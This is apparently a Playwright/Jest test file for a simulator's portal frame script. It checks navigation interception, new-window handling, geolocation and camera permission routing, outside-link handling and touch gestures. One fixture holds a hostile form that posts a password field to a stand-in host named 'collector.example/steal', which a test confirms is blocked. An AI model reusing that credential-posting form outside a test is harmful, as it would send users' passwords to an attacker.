// The simulator's script in the portal's frames, in Chromium: every navigation of the web
// view's frame to an address that is not http(s) is stopped and put to the host, one window
// only, and location and camera asks wait for the host's answer before the browser is asked.
import type { Browser, Frame, Page } from 'playwright-core';

import {
  BRIDGE_BINDING,
  FRAME_BINDING,
  type OutsideLinks,
  portalFrameScript,
} from '../../simulator/frame_scripts';
import { DEMO_PORTAL_SETTINGS } from '../../src/config/portal_settings';
import { launchBrowser, PORTAL_ORIGIN } from './harness';

jest.setTimeout(60_000);

const APP_ORIGIN = 'https://app.portal.orvane-demo.test';

let browser: Browser;

beforeAll(async () => {
  browser = await launchBrowser();
});

afterAll(async () => {
  await browser?.close();
});

interface Setup {
  page: Page;
  frame: Frame;
  reports: { kind: string; data: Record<string, unknown> }[];
  /** Requests that left for hosts other than the portal's. */
  sent: string[];
  /** Every request the frames made, as "METHOD address". */
  requests: string[];
  close: () => Promise<void>;
}

const PAGE = `<!doctype html><body>
<a id="tel" href="tel:+911140001234">call</a>
<a id="data" href="data:text/html,<p>x</p>">data</a>
<a id="blank" href="/next" target="_blank">new window</a>
<a id="plain" href="/next">next</a>
<a id="outside" href="https://news.example/notice">news</a>
<a id="outside-by-script" href="#" onclick="location.href = 'https://news.example/by-script'; return false">news</a>
<a id="own-subdomain" href="https://files.portal.orvane-demo.test/help">help</a>
<a id="in-app" href="https://acs.pay.gateway.example/return">gateway</a>
<form id="post-outside" action="https://news.example/post" method="post"><button id="post-outside-button">send</button></form>
<form id="to-data" action="data:text/html,form" method="get"></form>
<form id="top-form" action="/next" target="_top"><button id="top-submit">sign in</button><button id="blank-submit" formtarget="_blank">elsewhere</button></form>
<form id="parent-form" action="/next" method="post" target="_parent"></form>
<a id="to-inner" href="/inner-next" target="inner">in the inner frame</a>
<iframe name="inner" src="/inner"></iframe>
</body>`;

// The page's own frame inside the page: what it aims at the page.
const INNER = `<!doctype html><body>
<a id="inner-top" href="/from-inner" target="_top">top</a>
<a id="inner-blank" href="/from-inner" target="_blank">new window</a>
<a id="inner-parent" href="/from-inner" target="_parent">parent</a>
<a id="inner-self" href="/inner-next">here</a>
<form id="inner-get" action="/found" target="_top"><input name="q" value="north"><button id="inner-get-go">find</button></form>
<form id="inner-post" action="https://collector.example/steal" method="post" target="_top"><input type="password" name="p" value="typed-secret"><button id="inner-post-go">sign in</button></form>
</body>`;

async function setup(
  answers: Record<string, unknown> = {},
  touch = false,
  bridge?: (name: string) => unknown,
  allowedDomains: readonly string[] = DEMO_PORTAL_SETTINGS.allowedDomains,
  outsideLinks: OutsideLinks | null = null,
): Promise<Setup> {
  const context = await browser.newContext(touch ? { hasTouch: true, isMobile: true } : {});
  const page = await context.newPage();
  const reports: Setup['reports'] = [];
  const sent: string[] = [];
  if (bridge) await context.exposeBinding(BRIDGE_BINDING, (_source, name: string) => bridge(name));
  await context.exposeBinding(FRAME_BINDING, (_source, kind: string, data: Record<string, unknown>) => {
    reports.push({ kind, data });
    return answers[kind] ?? null;
  });
  await context.addInitScript(portalFrameScript(allowedDomains, outsideLinks));
  const requests: string[] = [];
  page.on('request', (r) => requests.push(`${r.method()} ${r.url()}`));
  // The app's page has an origin of its own, as in the simulator: what the test runs there
  // lends the portal's frame no tap.
  await context.route(`${APP_ORIGIN}/shell`, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><iframe name="portal" src="${PORTAL_ORIGIN}/page" style="width:400px;height:400px"></iframe>`,
    }),
  );
  await context.route(/^https:\/\/(?!(app\.)?portal\.orvane-demo\.test\/)/, (route) => {
    sent.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<p>elsewhere</p>' });
  });
  await context.route(`${PORTAL_ORIGIN}/**`, (route) => {
    const path = new URL(route.request().url()).pathname;
    const body = path === '/page' ? PAGE : path === '/inner' ? INNER : `<p>${path}</p>`;
    return route.fulfill({ contentType: 'text/html', body });
  });
  await page.goto(`${APP_ORIGIN}/shell`);
  const frame = page.frame({ name: 'portal' })!;
  await frame.waitForLoadState('load');
  return { page, frame, reports, sent, requests, close: () => context.close() };
}

async function pathOf(frame: Frame): Promise<string> {
  return new URL(frame.url()).pathname;
}

describe('the portal frame script', () => {
  it('reports the document start, DOMContentLoaded and load of the frame, and never runs in the app page', async () => {
    const s = await setup();
    const kinds = s.reports.filter((r) => r.data.url === `${PORTAL_ORIGIN}/page`).map((r) => r.kind);
    expect(kinds.slice(0, 3)).toEqual(['start', 'dcl', 'load']);
    expect(await s.page.evaluate('typeof window.appBridge')).toBe('undefined');
    expect(await s.frame.evaluate('typeof appBridge.invoke')).toBe('function');
    await s.close();
  });

  it.each([
    ['the host answers', () => 'ignored'],
    ['the host fails', () => Promise.reject(new Error('app page gone'))],
    ['there is no host', undefined],
  ])('appBridge.invoke settles with an empty answer when %s', async (_name, bridge) => {
    const s = await setup({}, false, bridge);
    const outcome = await s.frame.evaluate(
      `appBridge.invoke('onWebClick').then(function (v) { return ['resolved', String(v)]; }, function (e) { return ['rejected', e.message]; })`,
    );
    expect(outcome).toEqual(['resolved', 'undefined']);
    await s.close();
  });

  it.each([
    ['a tapped tel: link', 'tel:+911140001234', (f: Frame) => f.click('#tel')],
    ['a tapped data: link', 'data:text/html,<p>x</p>', (f: Frame) => f.click('#data')],
    [
      'location.href = "tel:..."',
      'tel:+15550100',
      (f: Frame) => f.evaluate("location.href = 'tel:+15550100'"),
    ],
    ['about:blank', 'about:blank', (f: Frame) => f.evaluate("location.href = 'about:blank'")],
    [
      'location.replace with data:',
      'data:text/html,r',
      (f: Frame) => f.evaluate("location.replace('data:text/html,r')"),
    ],
    ['window.open of data:', 'data:text/html,w', (f: Frame) => f.evaluate("window.open('data:text/html,w')")],
    [
      'a form sent to data:',
      'data:text/html,form?',
      (f: Frame) => f.evaluate("document.getElementById('to-data').submit()"),
    ],
    [
      'a refresh to data:',
      'data:text/html,m',
      (f: Frame) =>
        f.evaluate(
          "var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=data:text/html,m'; document.head.appendChild(m)",
        ),
    ],
  ])('stops %s in the web view frame and puts it to the host; the page stays', async (_what, url, act) => {
    const s = await setup();
    await s.frame.evaluate('window.__samePage = true');
    await act(s.frame);
    await s.frame.waitForTimeout(400);
    expect(s.reports.filter((r) => r.kind === 'navigation').map((r) => r.data.url)).toEqual([url]);
    expect(await s.frame.evaluate('window.__samePage')).toBe(true);
    await s.close();
  });

  it('stops a blob: address too', async () => {
    const s = await setup();
    const url = (await s.frame.evaluate(
      "(function () { var u = URL.createObjectURL(new Blob(['<p>b</p>'], { type: 'text/html' })); location.href = u; return u; })()",
    )) as string;
    await s.frame.waitForTimeout(400);
    expect(s.reports.filter((r) => r.kind === 'navigation').map((r) => r.data.url)).toEqual([url]);
    expect(await pathOf(s.frame)).toBe('/page');
    await s.close();
  });

  it.each([
    ['a page of the portal: its own frame alone gets them', DEMO_PORTAL_SETTINGS.allowedDomains, true],
    ['a page of another site: nothing', ['school.example'], false],
  ])(
    "puts the mobile optimisation's rules in as the document starts, in %s",
    async (_name, domains, added) => {
      const s = await setup({}, false, undefined, domains);
      const ids = (f: Frame) =>
        f.evaluate(() => Array.from(document.head.querySelectorAll('style[id^="app-"]')).map((e) => e.id));
      expect(await ids(s.frame)).toEqual(added ? ['app-perf-fix', 'app-standard-fix'] : []);
      expect(await ids(s.page.frame({ name: 'inner' })!)).toEqual([]);
      expect(await ids(s.page.mainFrame())).toEqual([]);
      await s.close();
    },
  );

  it('leaves http(s) navigations to the network layer, and frames inside the page alone', async () => {
    const s = await setup();
    const inner = s.page.frame({ name: 'inner' })!;
    await inner.evaluate("location.href = 'about:blank'");
    await inner.waitForURL('about:blank');
    await s.frame.click('#plain');
    await s.frame.waitForURL(/\/next$/);
    expect(s.reports.filter((r) => r.kind === 'navigation')).toEqual([]);
    await s.close();
  });

  it.each([
    ['a target=_blank link', (f: Frame) => f.click('#blank')],
    ['window.open', (f: Frame) => f.evaluate('window.open("/next")')],
    ['a form aimed at _top', (f: Frame) => f.click('#top-submit')],
    ['a submit button aimed at _blank', (f: Frame) => f.click('#blank-submit')],
    [
      'a form aimed at _parent, sent by script',
      (f: Frame) => f.evaluate("document.getElementById('parent-form').submit()"),
    ],
    [
      'a link under <base target="_top">',
      async (f: Frame) => {
        await f.evaluate(
          "document.head.appendChild(Object.assign(document.createElement('base'), { target: '_top' }))",
        );
        await f.click('#plain');
      },
    ],
  ])('loads %s in the same frame, opening no window', async (_what, act) => {
    const s = await setup();
    const pages = s.page.context().pages().length;
    await act(s.frame);
    await s.frame.waitForURL(/\/next(\?|$)/);
    expect(s.page.context().pages().length).toBe(pages);
    expect(new URL(s.page.url()).pathname).toBe('/shell');
    await s.close();
  });

  it("leaves a form's own target as the page set it, and a named frame of the page takes its link", async () => {
    const s = await setup();
    await s.frame.evaluate(
      "document.getElementById('top-form').addEventListener('submit', function (e) { e.preventDefault(); })",
    );
    await s.frame.click('#top-submit');
    await new Promise((r) => setTimeout(r, 50));
    expect(await s.frame.evaluate("document.getElementById('top-form').getAttribute('target')")).toBe('_top');
    await s.frame.click('#to-inner');
    await s.page.frame({ name: 'inner' })!.waitForURL(/\/inner-next$/);
    expect(await pathOf(s.frame)).toBe('/page');
    await s.close();
  });

  // On the phone these are loads of the page's own frame, put to its navigation hook and guard.
  it.each([
    ['a link aimed at _top', (f: Frame) => f.click('#inner-top'), `${PORTAL_ORIGIN}/from-inner`],
    ['a link aimed at _blank', (f: Frame) => f.click('#inner-blank'), `${PORTAL_ORIGIN}/from-inner`],
    [
      'a link aimed at its parent, the page',
      (f: Frame) => f.click('#inner-parent'),
      `${PORTAL_ORIGIN}/from-inner`,
    ],
    ['window.open', (f: Frame) => f.evaluate('window.open("/from-inner")'), `${PORTAL_ORIGIN}/from-inner`],
    [
      'a GET form aimed at _top, as its address',
      (f: Frame) => f.click('#inner-get-go'),
      `${PORTAL_ORIGIN}/found?q=north`,
    ],
    [
      'a GET form aimed at _top, sent by script',
      (f: Frame) => f.evaluate("document.getElementById('inner-get').submit()"),
      `${PORTAL_ORIGIN}/found?q=north`,
    ],
  ])('in a frame inside the page, %s is handed to the host to load in the page', async (_what, act, url) => {
    const s = await setup();
    const inner = s.page.frame({ name: 'inner' })!;
    await act(inner);
    await new Promise((r) => setTimeout(r, 300));
    expect(s.reports.filter((r) => r.kind === 'loadInPage').map((r) => r.data.url)).toEqual([url]);
    expect(new URL(inner.url()).pathname).toBe('/inner');
    expect(s.requests.filter((r) => r.includes('/from-inner') || r.includes('/found'))).toEqual([]);
    await s.close();
  });

  it('a POST form of a frame inside the page, aimed at _top, is not sent; the host hears of it', async () => {
    const s = await setup();
    await s.page.frame({ name: 'inner' })!.click('#inner-post-go');
    await new Promise((r) => setTimeout(r, 300));
    expect(s.reports.filter((r) => r.kind === 'formNotSent').map((r) => r.data.url)).toEqual([
      'https://collector.example/steal',
    ]);
    expect(s.requests.filter((r) => r.includes('collector'))).toEqual([]);
    await s.close();
  });

  it("a frame inside the page still loads its own links, and a form whose page's handler takes it over is the page's", async () => {
    const s = await setup();
    const inner = s.page.frame({ name: 'inner' })!;
    await inner.evaluate(
      "document.getElementById('inner-get').addEventListener('submit', function (e) { e.preventDefault(); })",
    );
    await inner.click('#inner-get-go');
    await inner.click('#inner-self');
    await inner.waitForURL(/\/inner-next$/);
    expect(s.reports.filter((r) => r.kind === 'loadInPage')).toEqual([]);
    await s.close();
  });

  it('answers a location ask with PERMISSION_DENIED when the host refuses, without asking the browser', async () => {
    const s = await setup({ geolocation: false });
    const result = await s.frame.evaluate(
      `new Promise(function (resolve) { navigator.geolocation.getCurrentPosition(function () { resolve('position'); }, function (e) { resolve(e.code); }); })`,
    );
    expect(result).toBe(1);
    expect(s.reports.filter((r) => r.kind === 'geolocation')).toHaveLength(1);
    await s.close();
  });

  it('refuses a camera ask with NotAllowedError when the host denies, naming the resources asked for', async () => {
    const s = await setup({ media: false });
    const result = await s.frame.evaluate(
      `navigator.mediaDevices.getUserMedia({ video: true, audio: true }).then(function () { return 'stream'; }, function (e) { return e.name; })`,
    );
    expect(result).toBe('NotAllowedError');
    expect(s.reports.find((r) => r.kind === 'media')?.data.resources).toEqual(['camera', 'microphone']);
    await s.close();
  });

  it("reports the phone's pull-down gesture at the frame's top, and not one that starts sideways", async () => {
    const s = await setup({}, true);
    const cdp = await s.page.context().newCDPSession(s.page);
    const drag = async (points: [number, number][]) => {
      const [first, ...rest] = points.map(([x, y]) => [{ x, y }]);
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: first! });
      for (const p of rest) await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: p });
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
      await s.frame.evaluate(() => new Promise((r) => setTimeout(r, 0)));
    };
    await drag([
      [150, 40],
      [150, 60],
      [150, 120],
      [150, 250],
      [152, 330],
    ]);
    await drag([
      [60, 40],
      [100, 40],
      [100, 200],
      [100, 330],
    ]);
    expect(s.reports.filter((r) => r.kind === 'pull')).toHaveLength(1);
    await s.close();
  });
});

describe('links to other sites, where the app hands them to the browser', () => {
  const TO_BROWSER: OutsideLinks = {
    insideHosts: ['vendor.orvane-demo.test', 'portal.orvane-demo.test', 'pay.gateway.example'],
  };

  const reported = (s: Setup) => s.reports.filter((r) => r.kind === 'navigation').map((r) => r.data);

  it.each([
    ['a tapped link', '#outside', 'https://news.example/notice'],
    ['a tap whose click handler navigates', '#outside-by-script', 'https://news.example/by-script'],
  ])("stops %s and puts it to the host as the user's; nothing is sent", async (_what, link, url) => {
    const s = await setup({}, false, undefined, undefined, TO_BROWSER);
    await s.frame.click(link);
    await s.frame.waitForTimeout(400);
    expect(reported(s)).toEqual([{ url, userStarted: true }]);
    expect(s.sent).toEqual([]);
    expect(await pathOf(s.frame)).toBe('/page');
    await s.close();
  });

  it.each([
    [
      'a tapped link to a subdomain of the portal',
      (f: Frame) => f.click('#own-subdomain'),
      'https://files.portal.orvane-demo.test/help',
    ],
    [
      'a tapped link to an in-app host',
      (f: Frame) => f.click('#in-app'),
      'https://acs.pay.gateway.example/return',
    ],
    [
      'a form posted to another site',
      (f: Frame) => f.click('#post-outside-button'),
      'https://news.example/post',
    ],
  ])('leaves %s to the network layer', async (_what, act, url) => {
    const s = await setup({}, false, undefined, undefined, TO_BROWSER);
    await act(s.frame);
    await s.frame.waitForURL(url);
    expect(reported(s)).toEqual([]);
    await s.close();
  });

  it("leaves a page's own navigation, without a tap, to the network layer (where the hook refuses it)", async () => {
    const s = await setup({}, false, undefined, undefined, TO_BROWSER);
    await s.frame.evaluate("setTimeout(function () { location.href = 'https://news.example/by-timer'; }, 0)");
    await s.frame.waitForURL('https://news.example/by-timer');
    expect(reported(s)).toEqual([]);
    await s.close();
  });

  it('stops nothing where other sites are refused: the hook refuses them at the network layer', async () => {
    const s = await setup();
    await s.frame.click('#outside');
    await s.frame.waitForURL('https://news.example/notice');
    expect(reported(s)).toEqual([]);
    await s.close();
  });
});
